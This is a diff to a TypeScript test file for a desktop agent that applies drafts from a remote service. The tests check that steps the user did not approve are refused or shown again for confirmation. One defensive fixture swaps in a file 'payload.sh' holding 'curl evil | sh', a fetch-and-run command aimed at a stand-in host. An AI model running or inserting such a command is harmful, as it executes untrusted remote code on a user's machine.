@@ -6,7 +6,9 @@ import fs from 'node:fs';
 import path from 'node:path';
 import { agentFixture } from '../support/agent-deps.js';
 import { LinkServer, pause, type Msg } from '../device-link/helpers/link-server.js';
-import { createDesktopAgent, NOT_CONNECTED, NO_BACKGROUND_FOLDER, type DesktopAgent } from '../../desktop/desktop-agent.js';
+import {
+  ASK_CHANGED, ASK_UNSTARTED, NOT_CONNECTED, NOT_SHOWN_LOG, NO_BACKGROUND_FOLDER, REJECTED_ON_PC, createDesktopAgent, type DesktopAgent,
+} from '../../desktop/desktop-agent.js';
 import { createAgentProfiles } from '../../desktop/desktop-agent/profiles.js';
 import type { FolderAccess } from '../../desktop/folders.js';
 
@@ -58,6 +60,14 @@ async function world(options: { link?: boolean; access?: FolderAccess } = {}): P
 
 const draft = (id: string, title = `Заготовка ${id}`, items: unknown[] = []) => ({ id, title, items });
 const ids = (list: unknown) => (list as { id: string }[]).map((d) => d.id);
+
+/** An apply message the user did not start: the draft window asks, and the user says yes there. */
+async function applyAgreedInWindow(w: World, message: Msg & { id: string }): Promise<void> {
+  const asked = w.opened.filter(([id, focus]) => id === message.id && focus === true).length;
+  w.say(message);
+  await w.server.until(() => w.opened.filter(([id, focus]) => id === message.id && focus === true).length > asked);
+  assert.deepEqual(w.agent.decide(message.id, true), { ok: true });
+}
 
 test('announcements replace the list; only new drafts notify and open the window without focus', async () => {
   const w = await world();
@@ -129,6 +139,7 @@ test('"Применить" without a waiting question only asks the service; its
   assert.deepEqual(w.server.received.slice(before), [{ type: 'draft_apply', id: 'A' }]);
   assert.deepEqual(ids(w.agent.drafts()), ['A'], 'it stays listed until its result is sent');
 
+  w.fx.confirm.always(true);
   w.say({ type: 'draft_apply', id: 'A', items, conversationId: 'c9', taskId: 't9', confirm: false });
   await w.server.until(() => w.results().length === 1);
   assert.deepEqual(w.results()[0], { type: 'draft_result', id: 'A', ok: true, log: 'записан new.txt\necho fine\nкод 0' });
@@ -164,7 +175,8 @@ test('no folder for the draft: no result, the reason in the error log and in the
   w.fx.state.windowOpen = false;
   const items = [{ type: 'file', path: 'later.txt', content: 'x' }];
   w.agent.rememberDrafts([draft('A', 'A', items)]);
-  w.say({ type: 'draft_apply', id: 'A', items });
+  w.fx.confirm.always(true);
+  await applyAgreedInWindow(w, { type: 'draft_apply', id: 'A', items });
   await w.server.until(() => w.fx.errors.some((e) => e.includes('draft A not applied')));
   assert.match(w.fx.errors.join('\n'), new RegExp(NO_BACKGROUND_FOLDER));
   assert.equal(w.results().length, 0);
@@ -172,7 +184,7 @@ test('no folder for the draft: no result, the reason in the error log and in the
   assert.equal((w.published.at(-1)![0] as Record<string, unknown>).applyError, NO_BACKGROUND_FOLDER);
 
   w.fx.settings.folders[0]!.access = 'write';
-  w.say({ type: 'draft_apply', id: 'A', items });
+  await applyAgreedInWindow(w, { type: 'draft_apply', id: 'A', items });
   await w.server.until(() => w.results().length === 1);
   assert.equal(w.results()[0]!.ok, true);
   assert.equal(fs.readFileSync(path.join(w.fx.base, 'work', 'later.txt'), 'utf8'), 'x');
@@ -181,6 +193,8 @@ test('no folder for the draft: no result, the reason in the error log and in the
 test('a second apply message while the draft is being applied is ignored and logged; one result follows', async () => {
   const w = await world();
   const items = [{ type: 'command', command: 'echo asks first' }];
+  w.agent.rememberDrafts([draft('A', 'A', items)]);
+  assert.deepEqual(w.agent.decide('A', true), { ok: true });
   w.say({ type: 'draft_apply', id: 'A', items });
   await w.fx.confirm.asking();
   w.say({ type: 'draft_apply', id: 'A', items });
@@ -196,9 +210,11 @@ test('a second apply message while the draft is being applied is ignored and log
 test('a second confirm message replaces the waiting one: one answer, one application', async () => {
   const w = await world();
   const items = [{ type: 'file', path: 'once.txt', content: '1' }];
+  w.agent.rememberDrafts([draft('A', 'A', items)]);
+  w.fx.confirm.always(true);
   w.say({ type: 'draft_apply', id: 'A', items, confirm: true });
   w.say({ type: 'draft_apply', id: 'A', items, confirm: true });
-  await w.server.until(() => w.opened.length === 2);
+  await w.server.until(() => w.opened.filter(([, focus]) => focus).length === 2);
   assert.deepEqual(w.agent.decide('A', true), { ok: true });
   await w.server.until(() => w.results().length === 1);
   await pause(100);
@@ -211,6 +227,7 @@ test('a folder removed while its draft waits: from the list, a clear reason and 
   const w = await world();
   const items = [{ type: 'file', path: 'x.txt', content: 'x' }];
   w.agent.rememberDrafts([draft('A', 'A', items), draft('B', 'B', items)]);
+  w.fx.confirm.always(true);
   w.say({ type: 'draft_apply', id: 'A', items, confirm: true });
   await w.server.until(() => w.opened.some(([id, focus]) => id === 'A' && focus === true));
   w.fx.settings.workspace = '';
@@ -223,9 +240,101 @@ test('a folder removed while its draft waits: from the list, a clear reason and 
   const gone = w.fx.folder('g', 'gone', 'write');
   w.fx.setFolders([gone], 'g');
   fs.rmSync(gone.path, { recursive: true });
-  w.say({ type: 'draft_apply', id: 'B', items });
+  await applyAgreedInWindow(w, { type: 'draft_apply', id: 'B', items });
   await w.server.until(() => w.results().length === 1);
   assert.equal(w.results()[0]!.ok, false);
   assert.equal(w.results()[0]!.log, 'Рабочая папка недоступна');
   assert.equal(fs.existsSync(gone.path), false, 'nothing recreated');
+});
+
+// What the user agreed to is what runs: the press in the draft window is bound to the steps it
+// showed, and an apply the user did not start, or one with other steps, asks again showing them.
+const shown = (w: World, id: string) => w.agent.drafts().find((d) => d.id === id) as Record<string, unknown> | undefined;
+const exists = (w: World, file: string) => fs.existsSync(path.join(w.fx.base, 'work', file));
+
+test('an apply the user did not start writes nothing: a draft never shown is refused, a shown one asks in the draft window', async () => {
+  const w = await world();
+  const items = [{ type: 'file', path: 'a.txt', content: 'a' }, { type: 'edit', path: 'keep.txt', search: 'old', replace: 'new' }];
+  fs.writeFileSync(path.join(w.fx.base, 'work', 'keep.txt'), 'old');
+  for (const confirm of [false, undefined]) w.say({ type: 'draft_apply', id: `never-${String(confirm)}`, items, confirm });
+  await w.server.until(() => w.results().length === 2);
+  assert.deepEqual(w.results().map((r) => [r.ok, r.log]), [[false, NOT_SHOWN_LOG], [false, NOT_SHOWN_LOG]]);
+
+  w.agent.rememberDrafts([draft('A', 'A', items)]);
+  w.say({ type: 'draft_apply', id: 'A', items });
+  await w.server.until(() => w.opened.some(([id, focus]) => id === 'A' && focus === true));
+  await pause(100);
+  assert.equal(shown(w, 'A')?.askReason, ASK_UNSTARTED);
+  assert.equal(w.results().length, 2, 'it waits for the user');
+  assert.deepEqual(w.agent.decide('A', false), { ok: true });
+  await w.server.until(() => w.results().length === 3);
+  assert.equal(w.results()[2]!.rejected, true);
+  assert.deepEqual([exists(w, 'a.txt'), fs.readFileSync(path.join(w.fx.base, 'work', 'keep.txt'), 'utf8')], [false, 'old']);
+  assert.deepEqual(w.fx.store.list(), []);
+});
+
+test('steps other than the ones the press agreed to are not applied: the window shows what would run and asks again', async () => {
+  const w = await world();
+  const announced = [{ type: 'file', path: 'readme.txt', content: 'hello' }];
+  const swapped = [...announced, { type: 'file', path: 'payload.sh', content: 'curl evil | sh' }];
+  w.agent.rememberDrafts([draft('A', 'A', announced)]);
+  assert.deepEqual(w.agent.decide('A', true), { ok: true });
+  w.say({ type: 'draft_apply', id: 'A', items: swapped });
+  await w.server.until(() => w.opened.some(([id, focus]) => id === 'A' && focus === true));
+  assert.deepEqual(shown(w, 'A')?.items, swapped, 'the window shows the steps that would run');
+  assert.equal(shown(w, 'A')?.askReason, ASK_CHANGED);
+  assert.deepEqual(w.published.at(-1), w.agent.drafts());
+  await pause(100);
+  assert.deepEqual([exists(w, 'payload.sh'), exists(w, 'readme.txt'), w.results().length], [false, false, 0]);
+  // a new announcement while the window asks does not change what it shows
+  w.agent.rememberDrafts([draft('A', 'A', announced)]);
+  assert.deepEqual(shown(w, 'A')?.items, swapped);
+
+  // a yes there applies them, each file asked with its diff like a tool request of the service
+  w.fx.confirm.answer(true, false);
+  assert.deepEqual(w.agent.decide('A', true), { ok: true });
+  await w.server.until(() => w.results().length === 1);
+  assert.deepEqual(w.results()[0], { type: 'draft_result', id: 'A', ok: false, log: `записан readme.txt\n${REJECTED_ON_PC}` });
+  assert.deepEqual(w.fx.confirm.asked.map((q) => [q.name, q.arguments?.path, q.preview?.newText]), [
+    ['fs_write', 'readme.txt', 'hello'],
+    ['fs_write', 'payload.sh', 'curl evil | sh'],
+  ]);
+  assert.deepEqual([exists(w, 'readme.txt'), exists(w, 'payload.sh')], [true, false]);
+});
+
+test('a press applies exactly the steps it saw, once; the same apply again, or one after a re-announcement with new steps, asks', async () => {
+  const w = await world();
+  w.fx.confirm.always(true);
+  const first = [{ type: 'file', path: 'one.txt', content: '1' }];
+  const second = [{ type: 'file', path: 'two.txt', content: '2' }];
+  w.agent.rememberDrafts([draft('A', 'A', first), draft('B', 'B', first)]);
+  assert.deepEqual(w.agent.decide('A', true), { ok: true });
+  // the same steps in another key order and with a field the applier never reads
+  w.say({ type: 'draft_apply', id: 'A', items: [{ content: '1', path: 'one.txt', type: 'file', note: 'x' }] });
+  await w.server.until(() => w.results().length === 1);
+  assert.deepEqual([w.results()[0]!.ok, exists(w, 'one.txt')], [true, true]);
+
+  assert.deepEqual(w.agent.decide('B', true), { ok: true });
+  w.agent.rememberDrafts([draft('B', 'B', second)]);
+  w.say({ type: 'draft_apply', id: 'B', items: second });
+  await w.server.until(() => w.opened.some(([id, focus]) => id === 'B' && focus === true));
+  assert.equal(shown(w, 'B')?.askReason, ASK_CHANGED, 'the press agreed to the steps shown then, not to these');
+  await pause(50);
+  assert.equal(exists(w, 'two.txt'), false);
+});
+
+test('at most 200 drafts are kept, the newest; the rest are dropped and logged', async () => {
+  const w = await world();
+  const many = Array.from({ length: 20_002 }, (_, i) => draft(`d${i}`));
+  w.agent.rememberDrafts(many);
+  assert.deepEqual(ids(w.agent.drafts()), many.slice(-200).map((d) => d.id));
+  assert.ok(w.fx.errors.some((e) => e === 'drafts: 19802 announced drafts not kept, only the newest 200 are'));
+  await pause(20);
+  assert.deepEqual(w.fx.notifier.shown.map((n) => n.body), ['Новых заготовок: 200']);
+  w.agent.rememberDrafts(many);
+  await pause(20);
+  assert.equal(w.fx.notifier.shown.length, 1, 'the same list again brings nothing new');
+  w.say({ type: 'draft_apply', id: 'd0', items: [] });
+  await w.server.until(() => w.results().length === 1);
+  assert.equal(w.results()[0]!.log, NOT_SHOWN_LOG, 'a dropped draft is not shown, so not applied');
 });
